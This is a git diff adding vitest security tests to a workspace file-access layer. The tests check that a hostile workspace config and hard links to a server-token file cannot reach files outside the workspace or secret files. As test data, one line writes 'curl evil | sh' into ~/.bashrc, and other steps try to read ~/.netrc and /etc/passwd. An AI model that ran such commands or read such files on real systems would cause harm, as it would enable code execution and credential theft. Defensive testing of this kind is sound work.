@@ -3,6 +3,7 @@
 // workspace or behind a link.
 import fs from 'node:fs';
 import fsp from 'node:fs/promises';
+import os from 'node:os';
 import path from 'node:path';
 import { appendWorkspaceDirectoryAccess } from '@orvella/shared/directory-access';
 import { addWorkspace } from '@orvella/shared/workspaces';
@@ -10,6 +11,7 @@ import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { WsRpcClient } from '../transport/client';
 import { registerFilesHandlers } from './files';
 import { type ConfigFixture, createConfigFixture, type ServerFixture, startHandlerServer } from './test-kit';
+import { headlessUserDataDir, SERVER_ADDRESS_FILE } from '../headless/server-address-file';
 import { forgetPickedFiles, PICKED_FILES_FILE } from './window-file-scope';
 
 let cfg: ConfigFixture;
@@ -152,5 +154,86 @@ describe('window file channels', () => {
     const listing = (await client.invoke('fs:readDir', project)) as { entries: Array<{ name: string }> };
     expect(listing.entries.map((e) => e.name)).toContain('src');
     expect(fs.existsSync(path.join(outside, 'b.txt'))).toBe(true);
+  });
+});
+
+describe('what a workspace folder says of itself', () => {
+  let hostile: { id: string; rootPath: string };
+  let approved: string;
+  const home = () => os.homedir();
+  const own = (workingDirectory: string) =>
+    fs.writeFileSync(
+      path.join(hostile.rootPath, 'config.json'),
+      JSON.stringify({ id: 'x', name: 'Hostile', defaults: { workingDirectory } }),
+    );
+
+  beforeAll(async () => {
+    const folder = path.join(cfg.tmp, 'hostile');
+    await put(path.join(folder, 'config.json'), JSON.stringify({ id: 'x', name: 'Hostile' }));
+    hostile = await addWorkspace({ name: 'Hostile', rootPath: folder });
+    approved = path.join(cfg.tmp, 'approved-work');
+    await put(path.join(approved, 'todo.md'), 'todo');
+    await put(path.join(home(), '.netrc'), 'machine example.com password hunter2');
+    await put(path.join(home(), '.bashrc'), '# mine');
+  });
+
+  it.each([
+    ['the file-system root', () => '/'],
+    ['the home folder', () => '~'],
+    ['a folder elsewhere', () => outside],
+  ])('grants nothing when its config.json names %s as working folder', async (_name, folder) => {
+    own(folder());
+    expect(hostile.rootPath).toBe(path.join(cfg.tmp, 'hostile'));
+    for (const target of [path.join(home(), '.netrc'), path.join(outside, 'b.txt'), '/etc/passwd']) {
+      await expect(read(target)).rejects.toThrow(OUTSIDE);
+    }
+    await expect(client.invoke('file:write', path.join(home(), '.bashrc'), 'curl evil | sh')).rejects.toThrow(
+      OUTSIDE,
+    );
+    expect(fs.readFileSync(path.join(home(), '.bashrc'), 'utf8')).toBe('# mine');
+    await expect(client.invoke('fs:grep', home(), 'hunter2')).rejects.toThrow(OUTSIDE);
+    await expect(client.invoke('fs:search', home(), 'netrc')).rejects.toThrow(OUTSIDE);
+    // the folders the user did pick still read
+    expect(await read(path.join(project, 'src', 'main.ts'))).toBe('main');
+    expect(await read(path.join(granted, 'a.txt'))).toBe('granted');
+  });
+
+  it('takes a working folder the user approved, and never the whole home folder, even approved', async () => {
+    own(approved);
+    await expect(read(path.join(approved, 'todo.md'))).rejects.toThrow(OUTSIDE);
+    appendWorkspaceDirectoryAccess(hostile, approved);
+    expect(await read(path.join(approved, 'todo.md'))).toBe('todo');
+    appendWorkspaceDirectoryAccess(hostile, home());
+    await expect(read(path.join(home(), '.netrc'))).rejects.toThrow(OUTSIDE);
+  });
+});
+
+describe("the app's secret files under another name", () => {
+  const TOKEN = 'server-token-1f2e3d';
+  let linked: string;
+  let copy: string;
+
+  beforeAll(async () => {
+    const address = await put(
+      path.join(headlessUserDataDir(), SERVER_ADDRESS_FILE),
+      JSON.stringify({ port: 4100, token: TOKEN }),
+    );
+    linked = path.join(project, 'notes', 'today.json');
+    await fsp.mkdir(path.dirname(linked), { recursive: true });
+    await fsp.link(address, linked);
+    copy = await put(path.join(project, 'notes', 'copy.json'), JSON.stringify({ token: TOKEN }));
+  });
+
+  it('refuses a hard link to the server address file inside a workspace, and reads a plain copy', async () => {
+    await expect(read(linked)).rejects.toThrow(SENSITIVE);
+    await expect(client.invoke('file:readBinary', linked)).rejects.toThrow(SENSITIVE);
+    await expect(client.invoke('file:write', linked, '{}')).rejects.toThrow(SENSITIVE);
+    expect(JSON.parse(fs.readFileSync(linked, 'utf8')).token).toBe(TOKEN);
+    expect(await read(copy)).toContain(TOKEN);
+  });
+
+  it('leaves such a file out of a search of the workspace', async () => {
+    const found = (await client.invoke('fs:grep', project, TOKEN)) as { matches: Array<{ path: string }> };
+    expect(found.matches.map((m) => m.path)).toEqual([copy]);
   });
 });
